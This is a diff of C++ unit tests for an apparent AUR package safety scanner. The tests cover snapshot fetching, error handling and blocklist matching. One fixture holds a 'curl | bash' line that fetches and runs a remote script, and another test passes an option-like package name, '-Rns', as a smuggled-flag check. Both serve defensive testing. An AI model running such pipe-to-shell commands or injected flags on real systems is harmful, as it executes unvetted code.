@@ -11,6 +11,7 @@
 namespace rezedevi {
 namespace {
 namespace fs = std::filesystem;
+using namespace std::chrono_literals;
 using testing::ScanWorld;
 using Lines = std::vector<std::string>;
 
@@ -52,8 +53,12 @@ TEST(ScannerScan, APkgbuildFromTheAurIsScoredWithItsUpstreamUrl) {
     EXPECT_EQ(result->status, classify_status(0, expected));
     EXPECT_EQ(result->status, ScanStatus::Safe);
 
+    EXPECT_EQ(result->files, Lines{"PKGBUILD"});
+    EXPECT_EQ(result->categories, expected.categories);
+    EXPECT_TRUE(result->risks.empty());
+
     EXPECT_EQ(world.targets(), (Lines{"/gist", "/blocklist", "/rpc/v5/info?arg[]=hello-tool",
-                                      "/cgit/aur.git/plain/PKGBUILD?h=hello-tool"}));
+                                      "/cgit/aur.git/snapshot/hello-tool.tar.gz"}));
     EXPECT_TRUE(world.pacman_calls().empty());
     EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: hello-tool"});
 }
@@ -68,74 +73,129 @@ TEST(ScannerScan, ARiskMakesAPackageDangerousWhateverItsTotal) {
     EXPECT_EQ(result->warnings, scored(piping_pkgbuild, upstream).warnings);
 }
 
-TEST(ScannerScan, WithoutAPkgbuildPacmansDescriptionIsJudged) {
+TEST(ScannerScan, APackageTheAurDoesNotKnowIsJudgedByPacmansDescription) {
     const std::string from_aur = "Name            : x\nValidated By    : None (foreign)\n";
     const struct Case {
         const char* name;
         std::function<void(ScanWorld&)> setup;
-        Lines warn_lines;
+        std::string description;
         Lines warnings;
     } cases[] = {
-        {"the AUR has no metadata", [](ScanWorld&) {}, {}, {}},
-        {"the info query answers 404",
-         [](ScanWorld& w) { w.set_info("x", {.status = 404}); },
-         {},
-         {}},
+        {"the AUR has no metadata", [](ScanWorld&) {}, "Name : x\n", {}},
+        {"the info query answers 404", [](ScanWorld& w) { w.set_info("x", {.status = 404}); },
+         "Name : x\n", {}},
         {"the info query answers 500",
          [](ScanWorld& w) {
              w.set_info("x", {.status = 500, .body = testing::info_reply("x", "/p")});
          },
-         {},
-         {}},
-        {"metadata without URLPath",
-         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", std::nullopt)}); },
-         {},
-         {}},
-        {"the PKGBUILD answers 404",
-         [](ScanWorld& w) {
-             w.set_info("x", {.body = testing::info_reply("x", testing::snapshot_path("x"))});
-         },
-         {"WARN rezedevi::scanner: Konnte PKGBUILD nicht holen: Konnte PKGBUILD nicht laden: HTTP "
-          "404 Not Found"},
-         {}},
-        {"the PKGBUILD breaks off, only the outermost message is logged",
-         [](ScanWorld& w) {
-             w.add_aur_package("x", clean_pkgbuild);
-             w.set_pkgbuild("x", {.body = "pkgname=x\n", .truncated = true});
-         },
-         {"WARN rezedevi::scanner: Konnte PKGBUILD nicht holen: Konnte PKGBUILD nicht lesen"},
-         {}},
-        {"pacman describes a foreign package",
-         [&](ScanWorld& w) { w.set_pacman_info("x", from_aur); },
-         {},
+         "", {}},
+        {"pacman describes a foreign package", [](ScanWorld&) {}, from_aur,
          {"Paket stammt aus AUR (nicht offizielles Repository)"}},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
         ScanWorld world;
         c.setup(world);
+        world.set_pacman_info("x", c.description);
         testing::LogCapture log;
         const auto result = world.scanner().scan_package("x");
         ASSERT_TRUE(result) << result.error().message();
-        // An empty description (pacman only complained on standard error and
-        // exited with 1) is the origin score of nothing: 70, no warnings.
+        // Whatever an installed package's description says, even nothing:
+        // the origin score, 70, with the AUR warning if it says "foreign".
         EXPECT_EQ(*result, (ScanResult{"x", c.warnings, {}, 70, ScanStatus::Warning}));
         EXPECT_EQ(world.pacman_calls(), Lines{"[-Qi][--][x]"});
-        Lines expected_log = {"INFO rezedevi::scanner: Scanne Paket: x"};
-        expected_log.insert(expected_log.end(), c.warn_lines.begin(), c.warn_lines.end());
-        EXPECT_EQ(scanner_lines(log), expected_log);
+        EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: x"});
+    }
+}
+
+// Build files that cannot be had, and a package nobody knows, end the scan
+// with an error; before, each was scored 70 through pacman and passed for a
+// verdict, even for a "curl | bash" recipe the download failed on.
+TEST(ScannerScan, AFailureIsNeverAScore) {
+    const std::string padded = "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n" +
+                               std::string((8 << 20) + 1, '#');
+    const struct Case {
+        const char* name;
+        std::function<void(ScanWorld&)> setup;
+        std::string message;
+        bool asks_pacman = false;
+    } cases[] = {
+        {"neither the AUR nor pacman knows it", [](ScanWorld&) {},
+         "Paket x nicht gefunden: weder im AUR noch installiert", true},
+        {"metadata without URLPath",
+         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", std::nullopt)}); },
+         "Konnte PKGBUILD nicht laden: die AUR-Antwort für x nennt keinen URLPath"},
+        {"a URLPath that names no snapshot",
+         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", "/packages/x")}); },
+         "URLPath nennt keinen Snapshot: /packages/x"},
+        {"the snapshot answers 404",
+         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", testing::snapshot_path("x"))}); },
+         "Konnte PKGBUILD nicht laden: HTTP 404 Not Found"},
+        {"the snapshot answers 503",
+         [](ScanWorld& w) {
+             w.add_aur_package("x", clean_pkgbuild);
+             w.set_snapshot("x", {.status = 503});
+         },
+         "Konnte PKGBUILD nicht laden: HTTP 503 Service Unavailable"},
+        {"the snapshot breaks off",
+         [](ScanWorld& w) {
+             w.add_aur_package("x", clean_pkgbuild);
+             w.set_snapshot("x", {.body = testing::make_snapshot("x", clean_pkgbuild), .truncated = true});
+         },
+         "Konnte PKGBUILD nicht lesen"},
+        {"the server stalls in the body",
+         [](ScanWorld& w) {
+             w.add_aur_package("x", clean_pkgbuild);
+             w.stall_snapshot("x");
+         },
+         "Konnte PKGBUILD nicht lesen"},
+        {"a body past the 64 MiB cap",
+         [](ScanWorld& w) {
+             w.add_aur_package("x", clean_pkgbuild);
+             w.set_snapshot("x", {.body = std::string((64 << 20) + 1, 'x')});
+         },
+         "Konnte PKGBUILD nicht lesen"},
+        {"a curl | bash PKGBUILD padded past 8 MiB",
+         [&](ScanWorld& w) { w.add_aur_package("x", padded); },
+         "Ungültiger Snapshot von x: x/PKGBUILD ist größer als 8 MiB"},
+        {"a plain PKGBUILD instead of a snapshot",
+         [](ScanWorld& w) {
+             w.add_aur_package("x", clean_pkgbuild);
+             w.set_snapshot("x", {.body = clean_pkgbuild});
+         },
+         "Ungültiger Snapshot von x: kein gültiges tar.gz"},
+        {"a snapshot of another package",
+         [](ScanWorld& w) {
+             w.add_aur_package("x", clean_pkgbuild);
+             w.set_snapshot("x", {.body = testing::make_snapshot("y", clean_pkgbuild)});
+         },
+         "Ungültiger Snapshot von x: kein PKGBUILD in x/"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        ScanWorld world;
+        c.setup(world);
+        ScannerOptions options = world.options();
+        options.aur.time_limit = 500ms;  // what the stalled server runs into
+        testing::LogCapture log;
+        const auto result = Scanner::create(options)->scan_package("x");
+        ASSERT_FALSE(result) << "scored " << result->score;
+        EXPECT_EQ(result.error().message(), c.message);
+        EXPECT_EQ(world.pacman_calls().size(), c.asks_pacman ? 1u : 0u);
+        EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: x"});
     }
 }
 
 TEST(ScannerScan, ANameThatLooksLikeAnOptionStaysAName) {
     ScanWorld world;
+    world.set_pacman_info("-Rns", "Name : -Rns\n");
     const auto result = world.scanner().scan_package("-Rns");
     ASSERT_TRUE(result) << result.error().message();
     EXPECT_EQ(world.pacman_calls(), Lines{"[-Qi][--][-Rns]"});
     EXPECT_EQ(world.targets().back(), "/rpc/v5/info?arg[]=-Rns");
 }
 
-TEST(ScannerScan, IocEntriesAreLongLinesWithAPkgbuildAndShortOnesWithPacman) {
+TEST(ScannerScan, IocEntriesAreLongLinesWithBuildFilesAndShortOnesWithPacman) {
     ScanWorld world;
     world.set_gist({.body = "Evil-Pkg\n[\"evil-pkg\"]\n"});
     world.set_blocklist({.body = "EVIL-PKG\nevil-pkg-other\n"});
@@ -157,7 +217,9 @@ TEST(ScannerScan, IocEntriesAreLongLinesWithAPkgbuildAndShortOnesWithPacman) {
     EXPECT_EQ(result->warnings, warnings);
     EXPECT_EQ(result->score, scored(clean_pkgbuild, upstream).total);
 
-    world.set_pkgbuild("evil-pkg", {.status = 503});
+    // The same entries for an installed package the AUR does not know.
+    world.set_info("evil-pkg", {.status = 404});
+    world.set_pacman_info("evil-pkg", "Name : evil-pkg\n");
     result = scanner.scan_package("evil-pkg");
     ASSERT_TRUE(result) << result.error().message();
     const Lines short_lines = {
